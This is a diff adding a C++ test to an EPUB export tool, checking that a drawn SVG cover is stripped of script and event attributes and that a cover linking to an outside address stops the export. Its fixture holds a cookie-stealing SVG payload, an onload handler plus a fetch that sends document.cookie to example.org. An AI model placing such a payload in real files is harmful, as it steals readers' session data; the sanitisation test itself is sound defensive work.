@@ -390,5 +390,39 @@ TEST_F(EpubTextPackage, CoverAndPicturesComeFromTheAssetsTheBookNames) {
   }
 }
 
+// An author's drawing as the cover: packed without its script or event attributes, and epubcheck
+// takes the package; a drawing that reaches outside itself stops the export with a clear text.
+TEST_F(EpubTextPackage, ADrawnCoverRunsNoScriptInTheReadingSystem) {
+  fs::create_directories(folder / "assets");
+  std::ofstream(folder / "assets" / "cover.svg", std::ios::binary)
+      << "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"60\" height=\"90\" onload=\"steal()\">"
+         "<script>fetch('https://example.org/?'+document.cookie)</script>"
+         "<rect width=\"60\" height=\"90\" fill=\"#246\"/></svg>";
+  book.assets = {{"cov", "cover.svg", "image/svg+xml", "A drawn harbour", std::nullopt, std::nullopt}};
+  book.metadata.cover_image_asset_id = "cov";
+  const auto file = write("drawn.epub");
+  ASSERT_TRUE(file);
+  expect_clean(*file);
+  auto zip = archive::ZipArchive::open_file(*file);
+  ASSERT_TRUE(zip) << zip.error();
+  const auto packed = zip->read("OEBPS/images/cover.svg");
+  ASSERT_TRUE(packed);
+  EXPECT_EQ(packed->find("script"), std::string::npos) << *packed;
+  EXPECT_EQ(packed->find("onload"), std::string::npos) << *packed;
+  EXPECT_NE(packed->find("<rect"), std::string::npos) << *packed;
+
+  std::ofstream(folder / "assets" / "cover.svg", std::ios::binary | std::ios::trunc)
+      << "<svg xmlns=\"http://www.w3.org/2000/svg\" xmlns:xlink=\"http://www.w3.org/1999/xlink\">"
+         "<image xlink:href=\"https://example.org/track.png\" width=\"60\" height=\"90\"/></svg>";
+  EpubPackageRequest request;
+  request.book = &book;
+  request.project = folder;
+  request.output = folder / "linked.epub";
+  EXPECT_EQ(write_epub_package(request).error(),
+            "The drawing cover.svg cannot go into the EPUB: it cannot be read, or it refers to files or "
+            "addresses outside itself. Replace it with a drawing that holds everything it shows.");
+  EXPECT_FALSE(fs::exists(request.output));
+}
+
 }  // namespace
 }  // namespace sorvel::exporting
